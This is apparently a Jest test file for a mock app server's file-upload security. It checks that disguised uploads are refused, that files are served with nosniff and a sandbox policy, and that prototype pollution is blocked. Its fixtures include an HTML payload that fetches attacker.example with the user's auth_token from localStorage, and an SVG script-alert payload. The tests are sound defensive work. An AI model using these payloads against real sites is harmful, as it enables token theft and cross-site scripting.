import { readdir, readFile } from 'node:fs/promises';
import path from 'node:path';

import axios, { type AxiosRequestConfig } from 'axios';

import { DEMO_EMAIL } from '../seed/members';
import { seedShaadiState } from '../seed/matrimony';
import { buildServer, DEFAULT_DEMO_PASSWORD, type RunningServer } from '../server';

const MEDIA = path.resolve(__dirname, '../seed/media');
/**
 * Markup sent once under its own name and type and once as a PDF, so only the contents can give
 * the second one away.
 */
const HTML = '<!doctype html><script>fetch("https://attacker.example/?t=" + localStorage.getItem("auth_token"))</script>';
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.domain)</script></svg>';

let server: RunningServer;
let token: string;
let pdf: Buffer;
let png: Buffer;

beforeAll(async () => {
  server = await buildServer();
  token = (await send('post', '/login', { username: DEMO_EMAIL, password: DEFAULT_DEMO_PASSWORD, fcm_token: '' })).data.data.access_token;
  // Real files are needed here, because the service judges an upload by its first bytes.
  pdf = await readFile(path.join(MEDIA, 'docs/sample.pdf'));
  png = await readFile(path.join(MEDIA, 'profile/aarav.png'));
});
afterAll(() => server.close());
// A member may hold one matrimony profile, so one created in an earlier test would make the next
// creation fail. Object.assign puts the fresh seed into the existing state object, which the
// running service keeps using.
beforeEach(() => {
  server.setFaults({});
  Object.assign(server.ctx.state, seedShaadiState());
});

/**
 * Dev and public paths hang off the server's origin, the others off the API root:
 * "/public/uploads/docs/sample.pdf" goes to the origin, "/login" to the API.
 */
async function send(method: 'get' | 'post', url: string, data?: unknown, config: AxiosRequestConfig = {}) {
  return axios.request({ method, url: url.startsWith('/__dev') || url.startsWith('/public') ? `${server.origin}${url}` : `${server.apiRoot}${url}`, data, validateStatus: () => true, ...config });
}

/**
 * A function, because the token is not known until beforeAll has run.
 */
const withToken = () => ({ headers: { Authorization: `Bearer ${token}` } });

/** Text fields, and files as [contents, name, declared type]. */
function form(fields: Record<string, string | readonly [Buffer | string, string, string]>): FormData {
  const data = new FormData();
  for (const [key, value] of Object.entries(fields)) {
    // Contents, file name and declared type are set independently, which lets a test make them
    // disagree.
    if (typeof value === 'string') data.append(key, value);
    else data.append(key, new Blob([typeof value[0] === 'string' ? value[0] : new Uint8Array(value[0])], { type: value[2] }), value[1]);
  }
  return data;
}

/** Every file under the uploads folder, by its path there. */
async function storedFiles(): Promise<string[]> {
  const entries = await readdir(server.ctx.uploadsDir, { recursive: true, withFileTypes: true });
  // Folders are left out because reading a form creates its target folder even when no file is
  // kept.
  return entries.filter((entry) => entry.isFile()).map((entry) => path.relative(server.ctx.uploadsDir, path.join(entry.parentPath, entry.name)));
}

/** What the call left in the uploads folder. */
async function leftBy(call: () => Promise<unknown>): Promise<string[]> {
  // Comparing with the listing from before ignores files of earlier tests: {a} before and {a, b}
  // after gives [b].
  const before = new Set(await storedFiles());
  await call();
  return (await storedFiles()).filter((file) => !before.has(file));
}

describe('what an upload holds', () => {
  // The PNG sent as biodata is a genuine picture under a PDF name, so it shows that the kind must
  // fit the field, not merely be a known one.
  test.each([
    ['an HTML biodata', '/shaadi-vivah', { first_name: 'Aarav', user_kudli: [HTML, 'kundli.html', 'text/html'] }, 'The user kudli field must be a PDF file.'],
    ['an HTML biodata named and typed as a PDF', '/shaadi-vivah', { first_name: 'Aarav', user_kudli: [HTML, 'kundli.pdf', 'application/pdf'] }, 'The user kudli field must be a PDF file.'],
    ['a picture as the biodata', '/shaadi-vivah', { first_name: 'Aarav', user_kudli: [png, 'kundli.pdf', 'application/pdf'] }, 'The user kudli field must be a PDF file.'],
    ['an SVG avatar', '/users/me/user-image', { user_profile: [SVG, 'me.svg', 'image/svg+xml'] }, 'The user profile field must be a picture.'],
    ['an SVG avatar named as a PNG', '/users/me/user-image', { user_profile: [SVG, 'me.png', 'image/png'] }, 'The user profile field must be a picture.'],
    ['a PDF as a post picture', '/savePost', { post_text: 'x', post_type: 'public', bg_color: '', tag_friends: '', 'media[]': [pdf, 'photo.jpg', 'image/jpeg'] }, 'The media[] field must be a picture or a video.'],
  ] as const)('%s is refused and nothing of it is kept', async (_case, route, fields, message) => {
    let reply: Awaited<ReturnType<typeof send>> | undefined;
    // leftBy returns only the file list, so the reply is caught in a variable from inside the
    // call.
    expect(await leftBy(async () => (reply = await send('post', route, form(fields as never), withToken())))).toEqual([]);
    expect([reply!.status, reply!.data.message]).toEqual([422, message]);
  });

  test('a PDF is stored under the extension its bytes give, not the one its name claims, and served as a PDF', async () => {
    const left = await leftBy(() => send('post', '/shaadi-vivah', form({ first_name: 'Aarav', user_kudli: [pdf, 'kundli.html', 'text/html'], user_image: [png, 'me.svg', 'image/svg+xml'] }), withToken()));
    // Stored names are made of the time and random digits, so only the extensions can be compared;
    // they are sorted because the listing's order is not fixed.
    expect(left.map((file) => path.extname(file)).sort()).toEqual(['.pdf', '.png']);
    const profile = server.ctx.state.shaadiProfiles.find((entry) => entry.user_id === 1)!;
    const served = await send('get', profile.biodata!, undefined, { responseType: 'arraybuffer' });
    // The body is fetched as raw bytes; decoding it as text would alter the PDF and spoil the
    // comparison.
    expect([served.status, served.headers['content-type'], Buffer.from(served.data).equals(pdf)]).toEqual([200, 'application/pdf', true]);
  });

  test.each(['/public/uploads/docs/sample.pdf', '/public/uploads/profile/aarav.png', '/public/uploads/posts/clip_1.mp4'])(
    '%s is served with nosniff and a sandbox',
    async (file) => {
      const served = await send('get', file, undefined, { responseType: 'arraybuffer' });
      expect(served.status).toBe(200);
      // This header tells browsers to keep to the declared type; the sandbox policy below makes
      // them open the file without scripts or the site's origin.
      expect(served.headers['x-content-type-options']).toBe('nosniff');
      expect(served.headers['content-security-policy']).toBe('sandbox');
    },
  );
});

describe('a refused multipart request leaves no file', () => {
  const pictures = () => ({ cover_image: [png, 'a.png', 'image/png'], profile_image: [png, 'b.png', 'image/png'] }) as const;

  // The rows are refused at different stages, and the last number is the expected status. The one
  // with an empty name answers 200 and carries its refusal in the body, so discarding files cannot
  // depend on the status alone.
  test.each([
    ['without a sign-in, to a path taking no files', '/cms', () => form({ slug: 'about_us', a: [png, 'a.png', 'image/png'], b: [pdf, 'b.pdf', 'application/pdf'], c: [png, 'c.png', 'image/png'] }), false, 422],
    ['without a sign-in, to a path taking pictures', '/group', () => form({ name: 'Seva', description: 'x', website: '', ...pictures() }), false, 401],
    ['with a key the path does not take', '/group', () => form({ name: 'Seva', description: 'x', website: '', ...pictures(), privacy: 'public' }), true, 422],
    ['refused after its files arrived', '/group', () => form({ name: '', description: 'x', website: '', ...pictures() }), true, 200],
    ['refused by its place ids', '/bhojanalay-create', () => form({ name: 'Thali', phone: '', address: '', country_id: '999', state_id: '', city_id: '', ...pictures() }), true, 422],
  ] as const)('%s', async (_case, route, body, signed, status) => {
    let reply: Awaited<ReturnType<typeof send>> | undefined;
    expect(await leftBy(async () => (reply = await send('post', route, body(), signed ? withToken() : {})))).toEqual([]);
    expect(reply!.status).toBe(status);
  });

  test('a second profile of the same member keeps none of its files', async () => {
    const create = () => send('post', '/shaadi-vivah', form({ first_name: 'Aarav', user_kudli: [pdf, 'kundli.pdf', 'application/pdf'] }), withToken());
    // The first creation must leave its PDF; otherwise the empty result of the second would prove
    // nothing.
    expect(await leftBy(create)).toHaveLength(1);
    let reply: Awaited<ReturnType<typeof send>> | undefined;
    expect(await leftBy(async () => (reply = await create()))).toEqual([]);
    expect(reply!.data).toMatchObject({ success: false });
  });

  test('a picture over the per-file limit is refused with 413', async () => {
    // The real PNG in front lets the file pass as a picture, so its size is what gets it refused.
    // The 21 MiB of padding are zeros.
    const huge = Buffer.concat([png, Buffer.alloc(21 * 1024 * 1024)]);
    let reply: Awaited<ReturnType<typeof send>> | undefined;
    expect(await leftBy(async () => (reply = await send('post', '/users/me/user-image', form({ user_profile: [huge, 'me.png', 'image/png'] }), withToken())))).toEqual([]);
    expect(reply!.status).toBe(413);
  });
});

describe('bodies and the fault switch', () => {
  test('a JSON body over the small limit is refused before any route reads it', async () => {
    // The text is serialised here and its type named, because axios would label a bare string as a
    // form. The username alone is 2 MiB.
    const reply = await send('post', '/login', JSON.stringify({ username: 'x'.repeat(2 * 1024 * 1024), password: 'y' }), { headers: { 'content-type': 'application/json' } });
    expect(reply.status).toBe(413);
  });

  test('a fault under "__proto__" is ignored, and a reset clears every fault', async () => {
    // Sent as raw text: in an object literal, "__proto__" would set the prototype and vanish from
    // the JSON, while parsing this text yields it as an ordinary key.
    const switched = await send('post', '/__dev/faults', '{"__proto__": {"status": 503}, "latencyMs": 1}', { headers: { 'content-type': 'application/json' } });
    expect(switched.status).toBe(200);
    expect(Object.getPrototypeOf(server.ctx.faults)).toBe(Object.prototype);
    expect({ ...server.ctx.faults }).toEqual({ latencyMs: 1 });
    // A 200 shows that the 503 under that key did not take effect through the prototype either.
    expect((await send('get', '/countries', undefined, withToken())).status).toBe(200);
    // An empty object is the reset: latencyMs, set above, must be gone afterwards.
    await send('post', '/__dev/faults', {});
    expect({ ...server.ctx.faults }).toEqual({});
  });

  test.each([
    ['text/plain', 'text/plain'],
    ['a form', 'application/x-www-form-urlencoded'],
  ])('a fault switch sent as %s is refused and changes nothing', async (_case, type) => {
    // The text is valid JSON that would set a fault, so the content type is the sole ground for
    // the 415.
    const reply = await send('post', '/__dev/faults', '{"status": 503}', { headers: { 'content-type': type } });
    expect(reply.status).toBe(415);
    expect({ ...server.ctx.faults }).toEqual({});
  });
});
